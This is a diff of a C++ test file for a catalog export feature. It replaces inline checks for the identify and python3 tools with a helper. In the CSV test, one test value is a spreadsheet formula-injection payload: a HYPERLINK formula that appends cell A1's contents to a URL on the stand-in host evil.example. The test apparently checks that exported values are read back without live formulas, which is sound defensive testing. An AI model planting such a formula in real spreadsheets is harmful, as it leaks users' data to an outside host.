@@ -305,7 +305,7 @@ TEST_F(ExportCatalogs, XmlMatchesGoldenAndPassesXmllint) {
 }
 
 TEST_F(ExportCatalogs, PictureFilesAreCopiedAtTheChosenSize) {
-  if (!HaveTool(QStringLiteral("identify"))) ZV_PEER_MISSING() << "identify is missing";
+  zvtest::NeedPeer("identify");
   GivePicture("Shop0001", 0, QStringLiteral("mug.jpg"), 2000, 1500);
   GivePicture("Shop0001", 1, QStringLiteral("ab.jpg"), 1200, 800);
   for (const bool large : {false, true}) {
@@ -359,7 +359,7 @@ TEST_F(ExportCatalogs, TheTopicsFrameOpensTheWizardThroughTheShopSeam) {
 }
 
 TEST_F(ExportCatalogs, SameNamedPicturesKeepBothFiles) {
-  if (!HaveTool(QStringLiteral("identify"))) ZV_PEER_MISSING() << "identify is missing";
+  zvtest::NeedPeer("identify");
   TZvCatalogExportOptions options;
   options.Folder = FOut;
   options.PictureFiles = true;
@@ -522,7 +522,7 @@ TEST(ExportCatalogsRecords, CsvValues) {
 class CsvCells : public zvtest::TempDirTest {};
 
 TEST_F(CsvCells, BothFormsReadBackWholeWithoutFormulas) {
-  if (!QFileInfo(QStringLiteral("/usr/bin/python3")).isExecutable()) ZV_PEER_MISSING() << "python3 is needed";
+  zvtest::NeedPeer("python3");
   // The first record's values are all on one line, so that the import can read it back.
   const QStringList values = {QStringLiteral("Mug;=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"),
                               QStringLiteral("Mug,=1+2"),
